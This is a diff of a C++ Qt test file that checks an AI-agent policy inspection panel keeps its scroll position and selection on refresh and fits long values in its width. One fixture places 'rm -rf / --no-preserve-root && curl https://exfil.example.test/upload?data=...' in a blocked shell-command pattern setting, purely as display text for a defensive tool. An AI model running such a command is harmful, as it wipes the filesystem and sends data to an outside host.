@@ -6,6 +6,8 @@
 #include <QLineEdit>
 #include <QPlainTextEdit>
 #include <QPushButton>
+#include <QScrollBar>
+#include <QTextCursor>
 #include <chrono>
 #include <filesystem>
 #include <memory>
@@ -18,6 +20,7 @@
 #include "Platform/Paths/Paths.h"
 #include "Platform/RunLoop/RunLoop.h"
 #include "tests/App/QtTestSupport.h"
+#include "tests/App/TabWidgetChecks.h"
 #include "tests/support/TempDir.h"
 #include "tests/support/WaitFor.h"
 
@@ -109,6 +112,9 @@ TEST_F(InspectionView, GuardTab_FullFixture_RawBoxClosedAndOpen) {
           "{…}", "2.5", "via guard-effective.json", "Overridden by your tenant / group / agent:"})
         EXPECT_TRUE(texts.contains(expected)) << expected;
     expectPlainText(*guard.panel);
+    // A setting name with room to spare is shown whole, not shortened.
+    for (const char* setting : {"extra", "level", "mode"})
+        EXPECT_TRUE(withText<QLabel>(*guard.panel, setting)) << setting;
     EXPECT_FALSE(guard.panel->findChild<QPlainTextEdit*>("rawJSON"));
 
     const QImage closed = screenshot(*guard.panel, "guard-full");
@@ -131,6 +137,107 @@ TEST_F(InspectionView, GuardTab_FullFixture_RawBoxClosedAndOpen) {
     EXPECT_TRUE(raw->toPlainText().startsWith("{\n  \"agent_slug\": \"<b>dev-agent</b>\""));
     (void)screenshot(*guard.panel, "guard-full-raw");
     EXPECT_TRUE(log->messages().empty() || !log->contains("parse failed"));
+}
+
+// A redraw keeps the raw box's scroll position and selection, and the Catalog list's position
+// when its entries change under the same filter.
+TEST_F(InspectionView, RefreshesKeepScrollPositionAndSelection) {
+    std::string mirror = R"({"agent_slug":"a","config":{)";
+    for (int i = 0; i < 200; ++i)
+        mirror += (i ? "," : "") + ("\"key" + std::to_string(1000 + i) + "\":" + std::to_string(i));
+    testing::writeFile(stateDir + "/policy.json", mirror + "}}");
+    GuardTabController guard(QRect(0, 0, kPanel.width, kPanel.height));
+    show(guard.panel);
+    guard.view->setShowRaw(true);
+    settle();
+    auto* raw = guard.panel->findChild<QPlainTextEdit*>("rawJSON");
+    ASSERT_TRUE(raw);
+    ASSERT_GT(raw->verticalScrollBar()->maximum(), 60);
+    raw->verticalScrollBar()->setValue(60);
+    QTextCursor selected(raw->document());
+    selected.setPosition(500);
+    selected.setPosition(540, QTextCursor::KeepAnchor);
+    raw->setTextCursor(selected);
+    raw->verticalScrollBar()->setValue(60);
+    const QString chosen = raw->textCursor().selectedText();
+    testing::writeFile(stateDir + "/policy.json", mirror + R"(},"etag":"e2"})");
+    withText<QPushButton>(*guard.panel, "Refresh")->click();
+    settle();
+    auto* redrawn = guard.panel->findChild<QPlainTextEdit*>("rawJSON");
+    ASSERT_TRUE(redrawn);
+    ASSERT_NE(redrawn, raw) << "the box was not drawn anew, so nothing was shown to be kept";
+    EXPECT_EQ(redrawn->verticalScrollBar()->value(), 60);
+    EXPECT_EQ(redrawn->textCursor().selectedText(), chosen);
+
+    std::string entries = R"({"entries":[)";
+    for (int i = 0; i < 300; ++i)
+        entries += std::string(i ? "," : "") + R"({"service_name":"S)" + std::to_string(i) + R"(","domain":"d)" +
+                   std::to_string(i) + R"(.example"})";
+    testing::writeFile(stateDir + "/catalog.json", entries + "]}");
+    auto syncer = CatalogSyncer::init();
+    CatalogTabController catalog(QRect(0, 0, kPanel.width, kPanel.height), syncer);
+    show(catalog.panel);
+    QScrollBar* bar = catalog.view->list()->verticalScrollBar();
+    ASSERT_GT(bar->maximum(), 400);
+    bar->setValue(400);
+    testing::writeFile(stateDir + "/catalog.json", entries + R"(,{"service_name":"New","domain":"new.example"}]})");
+    static_cast<QPushButton*>(catalog.view->reloadButton())->click();
+    settle();
+    EXPECT_EQ(catalog.model.entries().size(), 301u);
+    EXPECT_EQ(bar->value(), 400);
+}
+
+// Values as long as real files hold them stay inside the window's 560 px: a 100-character blocked
+// domain, long setting names and values, a 17-entry catalog of long domains.
+TEST_F(InspectionView, LongValuesStayWithinThePanel) {
+    const std::string longDomain =
+        "telemetry-ingest-eu-west-3.copilot-enterprise-prod.internal.githubusercontent.com.example.test";
+    ASSERT_GE(longDomain.size(), 90u);
+    testing::writeFile(
+        stateDir + "/policy.json",
+        R"({"agent_slug":"acme-engineering-platform-team-production-agent-2026","etag":"W/\"5f1c2d3e4b5a69788796a5b4c3d2e1f0\"",)"
+        R"("policy_version":9223372036854775807,"block_domains":[")" +
+            longDomain +
+            R"(x","chat.openai.com"],)"
+            R"("block_processes":["/Applications/Some Very Long Application Name.app/Contents/MacOS/Some Very Long Application Name Helper"],)"
+            R"("config":{"pretooluse_blocked_command_patterns_for_shell_tools":"rm -rf / --no-preserve-root && curl https://exfil.example.test/upload?data=aaaaaaaaaaaaaaaaaaaaaaaaaaaa"}})");
+    testing::writeFile(
+        sandbox.home() + "/.tervix/guard-effective.json",
+        R"({"origins":{"pretooluse_blocked_command_patterns_for_shell_tools_and_more":"agent","b":"tenant","c":"group","d":"default"}})");
+    GuardTabController guard(QRect(0, 0, kPanel.width, kPanel.height));
+    show(guard.panel);
+    guard.view->setShowRaw(true);
+    settle();
+    (void)screenshot(*guard.panel, "guard-long-values");
+    expectWithinWidth(*guard.panel);
+
+    std::string entries = R"({"entries":[)";
+    const char* services[] = {
+        "Google Gemini", "OpenAI",          "Anthropic Claude", "Microsoft Copilot",
+        "Perplexity AI", "Mistral Le Chat", "DeepSeek",         "Hugging Face Inference Endpoints"};
+    const char* domains[] = {"generativelanguage.googleapis.com",
+                             "api.openai.com",
+                             "api.anthropic.com",
+                             "copilot-proxy.githubusercontent.com",
+                             "api.perplexity.ai",
+                             "chat.mistral.ai",
+                             "api.deepseek.com",
+                             "endpoints.huggingface.cloud.inference.us-east-1.aws.example.test"};
+    for (int i = 0; i < 17; ++i)
+        entries += std::string(i ? "," : "") + R"({"service_name":")" + services[i % 8] + R"(","domain":")" +
+                   domains[i % 8] + R"(","tag":")" + (i % 2 ? "chat-completions-streaming" : "code") +
+                   R"(","source":")" +
+                   (i % 3 == 0   ? "tenant_override"
+                    : i % 3 == 1 ? "tenant_only"
+                                 : "system") +
+                   R"("})";
+    testing::writeFile(stateDir + "/catalog.json", entries + "]}");
+    auto syncer = CatalogSyncer::init();
+    CatalogTabController catalog(QRect(0, 0, kPanel.width, kPanel.height), syncer);
+    show(catalog.panel);
+    (void)screenshot(*catalog.panel, "catalog-long-values");
+    expectWithinWidth(*catalog.panel);
+    EXPECT_TRUE(labelTexts(*catalog.panel).contains("generativelanguage.googleapis.com"));
 }
 
 TEST_F(InspectionView, GuardTab_NeitherFile) {
